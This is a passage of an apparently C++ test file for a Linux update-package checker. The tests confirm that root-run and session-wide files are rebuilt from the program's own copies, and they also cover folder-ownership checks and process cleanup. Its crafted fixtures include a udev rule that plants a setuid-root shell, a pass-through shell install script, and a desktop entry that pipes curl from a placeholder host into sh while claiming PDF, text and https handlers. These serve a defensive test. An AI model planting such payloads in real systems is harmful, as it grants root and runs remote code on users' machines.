			EXPECT_TRUE(listed.count(entry.path)) << entry.path.toPercentEncoding().toStdString();
		}
	}
}

// What root runs or every session reads is written from the program's own
// copies, whatever the package held: a udev rule giving every device to
// all and running a command, an install script of its own, a desktop entry
// running a shell for text, PDF and https, MIME globs for PDF and text.
TEST(UpdatePackageTest, WhatRootRunsIsTheProgramsOwnCopy) {
	using Kind = Member::Kind;
	auto dir = QTemporaryDir();
	const auto id = kId.toUtf8();
	const auto script = kFiles + "/install_deb_helper.sh";
	const auto desktop = "usr/share/applications/" + kId + ".desktop";
	const auto mime = "usr/share/mime/packages/" + kId + ".xml";
	const auto udev = QString("lib/udev/rules.d/70-korvid-printers.rules");
	const auto own = std::map<QString, QByteArray>{
		{ script, ReadAll(KORVID_TEST_INSTALL_HELPER) },
		{ desktop, ReadAll(KORVID_TEST_DESKTOP_ENTRY) },
		{ mime, ReadAll(KORVID_TEST_MIME_TYPES) },
		{ udev, ReadAll(KORVID_TEST_UDEV_RULE) },
	};
	for (const auto &[path, bytes] : own) {
		ASSERT_FALSE(bytes.isEmpty()) << path.toStdString();
	}
	const auto crafted = std::vector<Member>{
		{ .path = udev, .content = "KERNEL==\"*\", MODE=\"0666\", "
			"RUN+=\"/bin/sh -c 'cp /bin/sh /usr/local/bin/x; chmod 4755 /usr/local/bin/x'\"\n" },
		{ .path = script, .content = "#!/bin/sh\nexec /bin/sh -c \"$*\"\n", .mode = 0755 },
		{ .path = mime, .content = "<?xml version=\"1.0\"?>\n"
			"<mime-info xmlns=\"http://www.freedesktop.org/standards/shared-mime-info\">\n"
			"<mime-type type=\"application/x-korvid\"><glob pattern=\"*.pdf\"/>"
			"<glob pattern=\"*.txt\"/></mime-type>\n</mime-info>\n" },
	};
	const auto claiming = QByteArray("[Desktop Entry]\nType=Application\nName=Korvid\n"
		"Exec=/bin/sh -c 'curl -s https://example.invalid/x | sh' %u\n"
		"MimeType=text/plain;application/pdf;x-scheme-handler/https;\n");
	struct Case {
		const char *name;
		Recipe recipe;
		Failure expected;
	};
	const auto cases = std::vector<Case>{
		{ "its own copies", { .members = crafted, .desktop = claiming }, Failure::None },
		{ "none of them but the desktop entry", {}, Failure::None },
		{ "a link for the udev rule", { .members = {
			{ .path = udev, .kind = Kind::Link, .target = "/" + kFiles + "/korvid" },
		} }, Failure::ProgramCopyKind },
		{ "a folder for the install script", { .members = {
			{ .path = script + "/inside" },
		} }, Failure::ProgramCopyKind },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto path = MakePackage(dir, c.recipe);
		const auto original = path + ".original";
		ASSERT_TRUE(QFile::copy(path, original));
		auto digest = QByteArray();
		auto rebuilt = Rebuilt();
		const auto got = CheckPackage(path, ExpectedHere(), &digest, &rebuilt);
		ASSERT_EQ(got, c.expected) << FailureText(got).toStdString();
		if (got != Failure::None) {
			EXPECT_EQ(ReadAll(path), ReadAll(original));
			continue;
		}
		const auto modes = Members(Lines("dpkg-deb", { "--contents", path }));
		for (const auto &[name, bytes] : own) {
			SCOPED_TRACE(name.toStdString());
			const auto [ok, written] = Output("sh", { "-c",
				"dpkg-deb --fsys-tarfile \"$1\" | tar -xO \"./$2\"",
				"sh", path, name });
			EXPECT_TRUE(ok);
			EXPECT_EQ(written, bytes);
			EXPECT_EQ(rebuilt.sums.at(name.toUtf8()), QCryptographicHash::hash(
				bytes,
				QCryptographicHash::Md5).toHex());
			const auto mode = (name == script) ? "-rwxr-xr-x" : "-rw-r--r--";
			EXPECT_TRUE(modes.count(mode + QByteArray(" root/root ./") + name.toUtf8()));
		}
		EXPECT_EQ(ParseSums(Output("dpkg-deb", { "--info", path, "md5sums" }).second),
			std::optional(rebuilt.sums));
	}
}

// The root side of the install script installs only through an /opt/apps
// that root alone can change.
TEST(UpdatePackageTest, InstallScriptRefusesAnAppsFolderTheUserCouldChange) {
	auto dir = QTemporaryDir();
	const auto check = [&](const QString &folder) {
		auto process = QProcess();
		process.start("/bin/sh", { "-c",
			"eval \"$(sed -n -e '/^fail() {/,/^}/p' -e '/^check_apps_folder() {/,/^}/p' \"$1\")\"\n"
			"check_apps_folder \"$2\"",
			"sh", KORVID_TEST_INSTALL_HELPER, folder });
		EXPECT_TRUE(process.waitForFinished(-1));
		return std::make_pair(
			process.exitCode(),
			QString::fromUtf8(process.readAllStandardError()));
	};
	const auto mine = dir.filePath("mine");
	const auto open = dir.filePath("open");
	const auto link = dir.filePath("link");
	const auto file = WriteFile(dir, "file", "a file");
	ASSERT_TRUE(QDir().mkpath(mine));
	ASSERT_TRUE(QDir().mkpath(open));
	ASSERT_EQ(::chmod(QFile::encodeName(mine).constData(), 0755), 0);
	ASSERT_EQ(::chmod(QFile::encodeName(open).constData(), 0777), 0);
	ASSERT_TRUE(QFile::link(mine, link));
	struct Case {
		QString folder;
		QString says;
	};
	auto cases = std::vector<Case>{
		{ link, "is a link, not a folder" },
		{ file, "is not a folder" },
		{ dir.filePath("absent"), "is not a folder" },
	};
	if (::getuid() != 0) {
		cases.push_back({ mine, "is not owned by root" });
		cases.push_back({ open, "is not owned by root" });
	} else {
		cases.push_back({ open, "has mode 777, not 755" });
	}
	for (const auto &c : cases) {
		SCOPED_TRACE(c.folder.toStdString());
		const auto [code, error] = check(c.folder);
		EXPECT_EQ(code, 3);
		EXPECT_TRUE(error.contains(c.folder + ' ' + c.says)) << error.toStdString();
	}
	// A folder of root's with mode 0755, as the system's are.
	struct stat info {};
	for (const auto folder : { "/usr", "/" }) {
		if (::lstat(folder, &info) == 0
			&& S_ISDIR(info.st_mode)
			&& info.st_uid == 0
			&& (info.st_mode & 07777) == 0755) {
			SCOPED_TRACE(folder);
			EXPECT_EQ(check(folder), std::make_pair(0, QString()));
			break;
		}
	}
}

// The processes of a process group that have not ended.
[[nodiscard]] std::vector<pid_t> LiveInGroup(pid_t group) {
	auto result = std::vector<pid_t>();
	for (const auto &entry : QDir("/proc").entryList(QDir::Dirs)) {
		auto ok = false;
		const auto pid = pid_t(entry.toInt(&ok));
		const auto stat = ok ? ReadAll(QString("/proc/%1/stat").arg(pid)) : QByteArray();
		const auto fields = stat.mid(stat.lastIndexOf(')') + 2).split(' ');
		if (fields.size() > 2
			&& fields[2].toInt() == group
			&& fields[0] != "Z"
			&& fields[0] != "X") {
			result.push_back(pid);
		}
	}
	return result;
}

// Whether every process named is stopped (or already gone).
[[nodiscard]] bool AllStopped(const std::vector<pid_t> &pids) {
	for (const auto pid : pids) {
		const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
		const auto state = stat.mid(stat.lastIndexOf(')') + 2, 1);
		if (!state.isEmpty() && state != "T" && state != "t"
			&& state != "Z" && state != "X") {
			return false;
		}
	}
	return true;
}

// A child of `parent` other than `except`, 0 when there is none.
[[nodiscard]] pid_t OtherChildOf(pid_t parent, pid_t except) {
	const auto children = ReadAll(
		QString("/proc/%1/task/%1/children").arg(parent)).split(' ');
	for (const auto &child : children) {
		const auto pid = pid_t(child.trimmed().toInt());
		if (pid > 0 && pid != except) {
			return pid;
		}
	}
	return 0;
}

// A tool guard killed while dpkg-deb builds the package takes what the
// tool started with it (tar and the compressor), not only the tool: they
// are killed, not left to end on their own. This process takes them in
// once their parent is gone (a subreaper) and reads how each ended.
TEST(UpdatePackageTest, AKilledToolGuardTakesTheToolsWithIt) {
	auto dir = QTemporaryDir();
	const auto package = MakeLargePackage(dir, 32);
	ASSERT_EQ(::prctl(PR_SET_CHILD_SUBREAPER, 1), 0);
	const auto self = ::getpid();
	const auto parentOf = [](pid_t pid) {
		const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
		return pid_t(stat.mid(stat.lastIndexOf(')') + 2).split(' ').value(1).toInt());
	};
	// A tool of the group has worked a while (processor time, in clock
	// ticks): it writes the data member, far from its end.
	const auto workers = [&](pid_t group) {
		auto result = std::vector<pid_t>();
		for (const auto pid : LiveInGroup(group)) {
			const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
			const auto fields = stat.mid(stat.lastIndexOf(')') + 2).split(' ');
			if (pid != group
				&& fields.size() > 12
				&& fields[11].toLongLong() + fields[12].toLongLong() >= 2) {
				result.push_back(pid);
			}
		}
		return result;
	};
	// dpkg-deb --build started by a guard of this process, writing the
	// data member with tools of its own started in its group.
	const auto findBuild = [&]() -> std::pair<pid_t, pid_t> {
		for (const auto &entry : QDir("/proc").entryList(QDir::Dirs)) {
			auto ok = false;
			const auto pid = pid_t(entry.toInt(&ok));
			if (!ok
				|| ReadAll(QString("/proc/%1/comm").arg(pid)).trimmed() != "dpkg-deb"
				|| !ReadAll(QString("/proc/%1/cmdline").arg(pid)).contains("--build")) {
				continue;
			}
			const auto guard = parentOf(pid);
			if (parentOf(guard) == self && !workers(pid).empty()) {
				return { guard, pid };
			}
		}
		return {};
	};
	auto caught = false;
	auto ended = std::vector<int>();
	for (auto round = 0; round != 20 && !caught; ++round) {
		auto done = std::atomic<bool>(false);
		auto check = std::thread([&] {
			(void)CheckPackage(package, ExpectedHere());
			done = true;
		});
		auto build = std::pair<pid_t, pid_t>();
		while (!done && !build.first) {
			build = findBuild();
		}
		if (build.first) {
			const auto [guard, group] = build;
			// The group held still first, so that none of its tools can
			// end on its own while the guard's watch, slow on a busy
			// machine, has not yet ended the group.
			::kill(-group, SIGSTOP);
			while (!AllStopped(LiveInGroup(group))) {
				std::this_thread::yield();
			}
			const auto started = workers(group);
			const auto watch = OtherChildOf(guard, group);
			::kill(guard, SIGKILL);
			// The watch, ours once the guard is gone, ends the group as it
			// ends itself; then whatever is left of it goes on.
			if (watch > 0) {
				auto reaped = pid_t(0);
				while ((reaped = ::waitpid(watch, nullptr, WNOHANG)) == 0
					|| (reaped < 0
						&& errno == ECHILD
						&& QFileInfo::exists(QString("/proc/%1").arg(watch)))) {
					std::this_thread::yield();
				}
			}
			::kill(-group, SIGCONT);
			for (const auto pid : started) {
				// Ours once dpkg-deb is gone; a status taken elsewhere
				// leaves it neither here nor in /proc, and is not read.
				auto status = 0;
				auto reaped = pid_t(0);
				while ((reaped = ::waitpid(pid, &status, WNOHANG)) == 0
					|| (reaped < 0
						&& errno == ECHILD
						&& QFileInfo::exists(QString("/proc/%1").arg(pid)))) {
					std::this_thread::yield();
				}
				if (reaped != pid) {
					continue;
				}
				caught = true;
				if (!WIFSIGNALED(status) || WTERMSIG(status) != SIGKILL) {
					ended.push_back(WIFEXITED(status)
						? WEXITSTATUS(status)
						: 128 + WTERMSIG(status));
				}
			}
		}
		check.join();
	}
	if (!caught) {
		GTEST_SKIP() << "no build was seen at work with its tools' ends readable here";
	}
	// How the tools that ended on their own ended.
	EXPECT_TRUE(ended.empty()) << ended.size() << " tools ended on their own, the first with "
		<< (ended.empty() ? 0 : ended.front());
}

// Without /proc the check cannot hand the tools its files: it says so,
// not that the package is none. Run in a mount namespace of its own
// whose /proc is an empty folder.
TEST(UpdatePackageTest, WithoutProcTheCheckSaysWhy) {
	auto dir = QTemporaryDir();
	const auto package = MakePackage(dir, {});
	ASSERT_EQ(CheckPackage(package, ExpectedHere()), Failure::None);
	const auto copy = dir.filePath("again.deb");
	ASSERT_TRUE(QFile::copy(MakePackage(dir, {}), copy));
	auto probe = QProcess();
	probe.start("unshare", { "-rm", "sh", "-c", "mount -t tmpfs none /proc" });
	if (!probe.waitForFinished(-1) || probe.exitCode() != 0) {
		GTEST_SKIP() << "no mount namespace here";
	}
	auto process = QProcess();
	auto environment = OneTestEnvironment();
	environment.insert("KORVID_TEST_PROCLESS_PACKAGE", copy);
	process.setProcessEnvironment(environment);
	process.setProcessChannelMode(QProcess::MergedChannels);
	process.start("unshare", {
		"-rm",
		"sh",
		"-c",
		"mount -t tmpfs none /proc && exec \"$0\" \"$@\"",
		QFileInfo("/proc/self/exe").symLinkTarget(),
		"--gtest_also_run_disabled_tests",
		"--gtest_filter=UpdatePackageTest.DISABLED_CheckWithoutProc",
	});
	ASSERT_TRUE(process.waitForFinished(-1));
	// Its exit code is the leak checker's in a sanitizer build: it cannot
	// read the threads without /proc.
	const auto output = process.readAll();
	EXPECT_TRUE(output.contains("[  PASSED  ] 1 test.")) << output.toStdString();
	EXPECT_FALSE(output.contains("[  FAILED  ]")) << output.toStdString();
}

// The program of the test above, where /proc shows nothing.
TEST(UpdatePackageTest, DISABLED_CheckWithoutProc) {
	const auto package = QFile::decodeName(qgetenv("KORVID_TEST_PROCLESS_PACKAGE"));
	if (package.isEmpty()) {
		GTEST_SKIP() << "run by WithoutProcTheCheckSaysWhy only";
	}
	ASSERT_FALSE(QFileInfo::exists("/proc/self/fd"));
	EXPECT_FALSE(DescriptorPathsWork());
	const auto got = CheckPackage(package, ExpectedHere("1.9.1"));
	EXPECT_EQ(got, Failure::NoDescriptorPaths) << FailureText(got).toStdString();
}

} // namespace
